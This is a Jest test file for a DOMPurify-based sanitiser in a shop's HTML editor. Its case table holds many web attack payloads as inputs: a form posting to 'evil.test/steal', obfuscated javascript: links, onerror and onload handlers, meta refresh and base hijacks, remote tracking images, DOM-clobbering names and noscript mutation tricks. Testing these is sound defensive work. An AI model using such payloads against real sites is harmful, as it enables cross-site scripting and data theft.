/**
 * @jest-environment jsdom
 */
import DOMPurify from 'dompurify';

import { sanitiserOf, type Purifier } from './html_editor_page';

// The backend's media host is https://shop.example.com; anything else is an outside host.
const sanitise = sanitiserOf(DOMPurify, 'https://shop.example.com/backend');
/**
 * Passes the sanitiser by its "data:image/" prefix alone, with no host to compare, so it is kept
 * whatever media host is set.
 */
const pixel = 'data:image/png;base64,iVBORw0KGgo=';

// The cases share one DOMPurify, though the last one uses another media origin. That works because
// each call of a sanitiser adds its own hook and removes it again in a finally block, so no case
// sees another's rules.
describe("the editor's sanitiser", () => {
  // Input and output are compared as strings, so the sample has to be spelled as the DOM writes it
  // back: lower-case tags, double quotes, "name: value;" in styles. The red span shows why: its
  // style contains "(", so the hook replaces it with the CSS parser's own text, which matches only
  // because rgb(229, 57, 53) is already in that form.
  it('keeps what the toolbar makes, links to other sites included, as it was written', () => {
    // Both spellings of a size and a colour span are here, since the editing commands can write
    // either a font tag or CSS. The picture at /m.png passes although the media base ends in
    // /backend: only scheme, host and port are compared. The links pass because the hook looks at
    // src and style, not at href.
    const made =
      '<p>Plain <b>bold</b> <i>slanted</i> <u>under</u> <strike>struck</strike> <s>gone</s></p>' +
      '<h1>Title</h1><h2>Sub</h2><blockquote>Quoted</blockquote><ul><li>one</li></ul><ol><li>two</li></ol><hr>' +
      '<p><font size="5">big</font> <span style="color: rgb(229, 57, 53);">red</span> <span style="font-size: x-large;">large</span> <code>x</code></p>' +
      `<p><a href="https://other.test/page?a=1">a link</a> <a href="mailto:shop@example.com">mail</a><br><img src="https://shop.example.com/m.png" alt="m"><img src="${pixel}"></p>`;
    expect(sanitise(made)).toBe(made);
  });

  it.each([
    [
      'a form and its input',
      '<form action="https://evil.test/steal" method="post"><p>Size</p><input name="q" value="x"></form>',
      '<p>Size</p>',
    ],
    ['a button', '<p>Buy</p><button type="submit" formaction="https://evil.test/">Go</button>', '<p>Buy</p>'],
    ['a text area', '<textarea name="card">secret</textarea><p>t</p>', '<p>t</p>'],
    ['a select', '<select name="s"><option>A</option></select><p>t</p>', '<p>t</p>'],
    ['an iframe with srcdoc', '<iframe srcdoc="&lt;script&gt;parent.alert(1)&lt;/script&gt;"></iframe><p>t</p>', '<p>t</p>'],
    ['srcdoc on a kept element', '<p srcdoc="<b>x</b>">t</p>', '<p>t</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    [
      'a javascript: link in disguise',
      '<a href="  JaVaScRiPt&#x3A;alert(1)">x</a><a href="java&#x09;script:alert(1)">y</a>',
      '<a>x</a><a>y</a>',
    ],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>', '<a>x</a>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>t</p>', '<p>t</p>'],
    ['a base', '<base href="https://evil.test/"><p><a href="/x">t</a></p>', '<p><a href="/x">t</a></p>'],
    ['an object and an embed', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x"><p>t</p>', '<p>t</p>'],
    ['an svg with a script', '<svg><script>alert(1)</script><image href="https://evil.test/x.png"></image></svg><p>t</p>', '<p>t</p>'],
    ['an svg link and onload', '<svg onload="alert(1)"><a xlink:href="javascript:alert(1)"><text>t</text></a></svg>', ''],
    ['event handlers', '<p onclick="alert(1)" onmouseover="alert(2)">t</p><img src="x" onerror="alert(3)">', '<p>t</p><img>'],
    ['a remote picture', '<img src="https://evil.test/pixel.png" alt="p">', '<img alt="p">'],
    ['a scheme-relative picture', '<img src="//evil.test/pixel.png">', '<img>'],
    [
      'a look-alike media host',
      '<img src="https://shop.example.com.evil.test/x.png"><img src="https://shop.example.com@evil.test/x.png">',
      '<img><img>',
    ],
    ["a relative picture (its host would be the page's)", '<img src="/storage/x.png">', '<img>'],
    [
      'a srcset',
      `<img srcset="https://evil.test/a.png 1x" src="https://shop.example.com/a.png">`,
      '<img src="https://shop.example.com/a.png">',
    ],
    ['a remote background', '<p style="background: url(https://evil.test/x.png); color: red;">t</p>', '<p style="color: red;">t</p>'],
    ['a remote list marker, quoted', `<ul><li style="list-style-image: url('https://evil.test/x.png')">t</li></ul>`, '<ul><li>t</li></ul>'],
    ['a remote image-set', '<span style="background-image: image-set(&quot;https://evil.test/x.png&quot; 1x)">t</span>', '<span>t</span>'],
    [
      'a background from the media host (kept)',
      `<p style="background-image: url(https://shop.example.com/b.png);">t</p>`,
      '<p style="background-image: url(https://shop.example.com/b.png);">t</p>',
    ],
    [
      'style and link elements',
      '<style>@import url(https://evil.test/x.css);</style><link rel="stylesheet" href="https://evil.test/y.css"><p>t</p>',
      '<p>t</p>',
    ],
    [
      'video and audio',
      '<video poster="https://evil.test/x.png"><source src="https://evil.test/v.mp4"></video><audio src="https://evil.test/a.mp3"></audio>',
      '',
    ],
    [
      'named elements (id, name)',
      `<p id="location">t</p><img name="cookie" src="${pixel}"><a id="defaultView" name="getElementById">a</a>`,
      `<p>t</p><img src="${pixel}"><a>a</a>`,
    ],
    ['a named form over document globals', '<form name="cookie"><input name="body"></form><p>t</p>', '<p>t</p>'],
    ['attributes the editor never writes', '<p class="x" data-track="1" aria-hidden="true" dir="rtl" lang="fr">t</p>', '<p>t</p>'],
    [
      'a template and noscript',
      '<template><img src=x onerror=alert(1)></template><noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
      '<p></p>',
    ],
  ])('cleans %s', (_shape, given, kept) => {
    // The whole string must match, so a leftover attribute or caption fails too. A dropped form
    // leaves its paragraph behind, while a button or text area takes its text with it. Of the
    // look-alike hosts, the first yields a longer origin that differs, and the one with "@" yields
    // null.
    expect(sanitise(given)).toBe(kept);
  });

  it('inserts nothing where DOMPurify is missing or cannot run', () => {
    // The hooks are replaced as well because the spread would otherwise copy the real ones, which
    // act on the shared DOMPurify.
    const unsupported: Purifier = {
      ...DOMPurify,
      isSupported: false,
      // Hands the markup back uncleaned, so the expectation below fails if the support check is
      // ever skipped.
      sanitize: () => '<p>t</p>',
      addHook: () => undefined,
      removeHook: () => undefined,
    };
    expect(sanitiserOf(undefined, 'https://shop.example.com')('<p>t</p>')).toBe('');
    // The media base is a valid one here, so the empty result can come only from isSupported.
    expect(sanitiserOf(unsupported, 'https://shop.example.com')('<p>t</p>')).toBe('');
  });

  // An empty base has no origin, and mayLoad then refuses every address that is not a data: image.
  // The page's fallback options lead to this state.
  it('loads pictures from data: alone when no media host is set', () => {
    // Only the src goes; the img element itself stays, as an empty tag.
    expect(sanitiserOf(DOMPurify, '')(`<img src="https://shop.example.com/m.png"><img src="${pixel}">`)).toBe(`<img><img src="${pixel}">`);
  });
});
